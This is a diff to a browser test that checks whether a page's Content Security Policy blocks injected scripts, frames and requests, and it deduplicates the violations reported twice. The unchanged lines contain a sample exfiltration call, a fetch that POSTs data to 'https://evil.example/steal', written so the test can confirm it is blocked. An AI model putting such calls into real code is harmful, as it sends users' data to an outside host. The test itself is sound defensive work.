@@ -56,8 +56,10 @@ test("an injected outside script, inline script, request and frame are blocked",
     document.body.append(frame);
     void fetch("https://evil.example/steal", { method: "POST", body: "x" }).catch(() => {});
   });
+  // The page's policy comes twice, in its meta element and in the server's header (which adds
+  // what a meta policy cannot say), so each violation may be reported once for each.
   await expect
-    .poll(async () => (await violations(page)).map((v) => `${v.directive} ${v.blocked}`).sort())
+    .poll(async () => [...new Set((await violations(page)).map((v) => `${v.directive} ${v.blocked}`))].sort())
     .toEqual([
       "connect-src https://evil.example/steal",
       // A frame is reported by its origin only.
